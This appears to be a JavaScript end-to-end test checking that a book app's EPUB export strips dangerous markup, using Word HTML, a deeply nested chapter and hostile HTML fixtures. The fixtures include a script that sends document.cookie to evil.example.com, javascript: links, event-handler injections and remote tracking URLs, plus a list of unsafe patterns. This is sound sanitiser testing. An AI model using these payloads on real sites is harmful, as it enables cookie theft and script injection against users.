// A stored book from elsewhere, exported through the export dialog in Debian's Chromium against the
// harness: a part with its chapters, a chapter whose title names a copyright page, Word-made HTML,
// hostile HTML and a hostile document, a chapter nested thousands deep, a code block and a page
// without heading or content. The whole text reaches an EPUB that epubcheck passes and pandoc
// reads, and no page holds anything a reader would run or fetch.
import assert from 'node:assert/strict';
import { existsSync, mkdirSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { after, before, test } from 'node:test';

import { launchBrowser } from '../../../tests/lib/browser.mjs';
import { startHarness } from '../../../tests/lib/harness.mjs';
import { PNG, assertInOrder, entry, entryNames, epubcheck, pandoc, storeBook } from './exportBook.mjs';

const t = (text) => ({ type: 'text', text });
const p = (...content) => ({ type: 'paragraph', content });
const doc = (...content) => ({ type: 'doc', content });
const written = (text) => doc(p(t(text)));

const WORD_HTML = `<html xmlns:v="urn:schemas-microsoft-com:vml" xmlns:o="urn:schemas-microsoft-com:office:office">
<head><meta http-equiv=Content-Type content="text/html; charset=utf-8"><meta name=Generator content="Microsoft Word 15">
<style><!-- p.MsoNormal {margin:0cm; font-size:12.0pt;} --></style></head>
<body lang=EN-GB style='tab-interval:36.0pt'><div class=WordSection1>
<h1>Letters<o:p></o:p></h1>
<p class=MsoNormal align=center style='text-align:center'>Word first paragraph.<o:p></o:p></p>
<p class=MsoNormal><span style='font-family:"Times New Roman",serif;mso-bidi-font-weight:bold'>Word <b>second</b> paragraph.</span><o:p></o:p></p>
<table class=MsoTableGrid border=1 cellspacing=0 cellpadding=0 style='border-collapse:collapse;mso-yfti-tbllook:1184'>
 <tr><td width=301 valign=top style='width:225.4pt;border:solid windowtext 1.0pt'><p class=MsoNormal>Word cell A.<o:p></o:p></p></td>
 <td width=301 valign=top><p class=MsoNormal>Word cell B.<o:p></o:p></p></td></tr>
</table>
<p class=MsoNormal><![if !supportLists]>1.<![endif]>Word list item.<o:p></o:p></p>
<v:shape id="_x0000_i1025" type="#_x0000_t75" style='width:100pt'><v:imagedata src="file:///C:/Users/w/image001.png" o:title=""/></v:shape>
<p class=MsoNormal><u>Word underlined.</u> <a name="_Toc1">Anchor.</a> <a href="#_Toc1">Back.</a> <a href="http://example.com/">Site.</a></p>
</div></body></html>`;

const HOSTILE_HTML = `<p onclick="alert(1)" style="color: #333; background-image: url(https://tracker.example.com/p.png)">Hostile text stays.</p>
<script>document.location = 'https://evil.example.com/?' + document.cookie</script>
<p><a href="javascript:alert(2)">A script link.</a> <img src="https://tracker.example.com/pixel.gif" alt="A remote picture."> <img src="images/local.png" alt="A relative picture."></p>
<iframe src="https://evil.example.com/frame"></iframe>
<object data="https://evil.example.com/movie.swf"><param name="movie" value="https://evil.example.com/movie.swf">Object fallback text.</object>
<embed src="https://evil.example.com/embed.swf">
<form action="https://evil.example.com/collect" method="post"><p>Form text stays.<input name="secret"><button onclick="send()">Send</button></p></form>
<meta http-equiv="refresh" content="0; url=https://evil.example.com/">
<link rel="stylesheet" href="https://evil.example.com/style.css">
<style>@import url("https://evil.example.com/more.css"); body { background: url(https://evil.example.com/bg.png) }</style>
<svg onload="alert(3)"><image href="https://evil.example.com/i.png"/></svg>
<p style="b\\61ckground: u\\72l(https://evil.example.com/e.png)">Escaped style text.</p>`;

const HOSTILE_DOCUMENT = doc(
  {
    type: 'paragraph',
    attrs: { textAlign: 'center;background-image:url(http://evil.example.com/a.png)' },
    content: [t('Hostile document text.')],
  },
  { type: 'image', attrs: { src: 'https://evil.example.com/photo.jpg', alt: 'A fetched photo.' } },
  { type: 'image', attrs: { src: 'javascript:alert(4)', alt: 'A script photo.' } },
  {
    type: 'image',
    attrs: { src: `data:image/png;base64,${PNG.toString('base64')}`, alt: 'An embedded photo' },
  },
);

// Thousands of nested quotes, spelled out: JSON.stringify itself recurses.
const DEPTH = 5000;
const DEEP_FILE =
  `{"type":"doc","content":[${'{"type":"blockquote","content":['.repeat(DEPTH)}` +
  `${JSON.stringify(p(t('Bottom of the deep chapter.')))}${']}'.repeat(DEPTH)}]}`;

const item = (id, type, title, extra = {}) => ({ id, type, title, content: '', ...extra });

const book = {
  id: '0b7c6f2a-4c1e-4d55-9a51-2f1f3c8e9d10',
  title: 'The Salt Archive',
  subtitle: '',
  author: 'Ada Harbour',
  coverColor: '#b45309',
  lastModified: 0,
  dirName: '0b7c6f2a-4c1e-4d55-9a51-2f1f3c8e9d10-the_salt_archive',
  lastEdited: '1970-01-01T00:00:00.000Z',
};

const structure = {
  front: [item('i-copyright', 'copyright', 'Copyright'), item('i-toc', 'toc', 'Start Contents')],
  body: [
    item('i-opening', 'chapter', 'Opening'),
    item('i-part', 'part', 'Part One: The Coast', {
      chapters: [item('i-arrival', 'chapter', 'Arrival'), item('i-departure', 'chapter', 'Departure')],
    }),
    item('i-thief', 'chapter', 'The Copyright Thief'),
    item('i-word', 'chapter', 'Letters from Word'),
    item('i-hostile', 'chapter', 'Hostile Markup'),
    item('i-hostile-doc', 'chapter', 'Hostile Document'),
    item('i-deep', 'chapter', 'Deep Quotes'),
  ],
  back: [item('i-blank', 'page', 'Blank Page', { suppressHeading: true })],
  research: [],
};

const contents = {
  'i-copyright': JSON.stringify({ penName: '', year: 2026, rights: { allRights: true } }),
  'i-toc': JSON.stringify({ depth: 1, title: 'Contents' }),
  'i-opening': written('The harbour at dawn.'),
  'i-part': written('The coast part opens.'),
  'i-arrival': doc(p(t('Arrival text.')), { type: 'codeBlock', content: [t('ship.dock(a < b);')] }),
  'i-departure': written('Departure text.'),
  'i-thief': written('The thief took the rights.'),
  'i-word': WORD_HTML,
  'i-hostile': HOSTILE_HTML,
  'i-hostile-doc': HOSTILE_DOCUMENT,
};

// Each chapter's text in reading order, as pandoc shows it.
const TEXT_IN_ORDER = [
  'The harbour at dawn.',
  'The coast part opens.',
  'Arrival text.',
  'ship.dock(a < b);',
  'Departure text.',
  'The thief took the rights.',
  'Word first paragraph.',
  'Word second paragraph.',
  'Word cell A.',
  'Word cell B.',
  'Word list item.',
  'Word underlined.',
  'Hostile text stays.',
  'A script link.',
  'A remote picture.',
  'A relative picture.',
  'Object fallback text.',
  'Form text stays.',
  'Escaped style text.',
  'Hostile document text.',
  'A fetched photo.',
  'A script photo.',
  'Bottom of the deep chapter.',
];

let harness;
let browser;
let page;
const pageErrors = [];

before(async () => {
  harness = await startHarness();
  const folder = storeBook(harness.home.appData, book, structure, contents);
  writeFileSync(join(folder, 'i-deep.json'), DEEP_FILE);
  browser = await launchBrowser();
  page = await browser.context.newPage();
  await page.setViewportSize({ width: 800, height: 600 });
  page.on('pageerror', (error) => pageErrors.push(error.message));
  await page.goto(harness.url);
  await page.getByRole('button', { name: `Open ${book.title}` }).click();
  await page.getByRole('heading', { level: 1, name: book.title }).waitFor();
});

after(async () => {
  await browser?.close();
  await harness?.stop();
});

test('a stored book exports whole, in pages a reader opens, with nothing to run or fetch', async () => {
  const exports = join(harness.home.home, 'Exports');
  mkdirSync(exports);
  const target = join(exports, 'salt-archive.epub');
  await harness.dialogAnswers([target]);
  await page.getByRole('button', { name: 'Export', exact: true }).click();
  const dialog = page.getByRole('dialog', { name: 'Export Book' });
  await dialog.getByRole('button', { name: 'Export EPUB' }).click();
  await dialog.getByRole('progressbar').waitFor({ state: 'detached', timeout: 60000 });
  await dialog.getByRole('button', { name: 'Export EPUB' }).waitFor();
  assert.equal(await page.getByRole('dialog', { name: 'Export error' }).count(), 0);
  assert.ok(existsSync(target), 'the EPUB file is written');

  const { findings, output } = epubcheck(target);
  assert.deepEqual(findings, [], output);

  assertInOrder(pandoc(target, '-t', 'plain', '--wrap=none'), TEXT_IN_ORDER, 'what pandoc reads');

  // The contents page lists the part's chapters under it, and each link names the page of its title.
  const contentsPage = entry(target, 'OEBPS/front_2.xhtml');
  assert.ok(
    contentsPage.includes(
      '<li><a href="chapter_4.xhtml">Part One: The Coast</a><ul>' +
        '<li><a href="chapter_5.xhtml">Arrival</a></li><li><a href="chapter_6.xhtml">Departure</a></li></ul></li>',
    ),
    contentsPage,
  );
  const links = [...contentsPage.matchAll(/<a href="(chapter_\d+\.xhtml)">([^<]*)<\/a>/g)];
  assert.equal(links.length, structure.body.length + 2);
  for (const [, file, title] of links) {
    assert.match(entry(target, `OEBPS/${file}`), new RegExp(`<title>${title}</title>`), file);
  }
  const ncx = entry(target, 'OEBPS/toc.ncx');
  for (const title of ['Arrival', 'Departure']) assert.ok(ncx.includes(`<text>${title}</text>`), title);

  const pageFile = (title) => links.find(([, , linked]) => linked === title)[1];
  assert.match(entry(target, `OEBPS/${pageFile('Arrival')}`), /<pre>ship\.dock\(a &lt; b\);<\/pre>/);
  const thief = entry(target, `OEBPS/${pageFile('The Copyright Thief')}`);
  assert.ok(thief.includes('<p>The thief took the rights.</p>') && !thief.includes('Typeset with'), thief);
  const word = entry(target, `OEBPS/${pageFile('Letters from Word')}`);
  for (const kept of [
    /<h1>Letters<\/h1>/,
    /<p class="MsoNormal"[^>]*>Word first paragraph\.<\/p>/,
    /<table[^>]*>\s*<tr><td/,
  ]) {
    assert.match(word, kept);
  }
  assert.match(entry(target, 'OEBPS/back_12.xhtml'), /<body><div><\/div><\/body>/);

  const pages = entryNames(target).filter((name) => /^OEBPS\/(front|chapter|back)_\d+\.xhtml$/.test(name));
  assert.equal(pages.length, 2 + structure.body.length + 2 + 1);
  const unsafe = [
    /<script/i,
    /\son[a-z]+\s*=/i,
    /javascript:/i,
    /\b(?:https?|ftp|file):/i,
    /\/\/[a-z0-9-]+\./i,
  ];
  for (const name of pages) {
    const text = entry(target, name).replace("xmlns='http://www.w3.org/1999/xhtml'", '');
    for (const pattern of unsafe) assert.doesNotMatch(text, pattern, name);
  }
  assert.deepEqual(pageErrors, []);
});
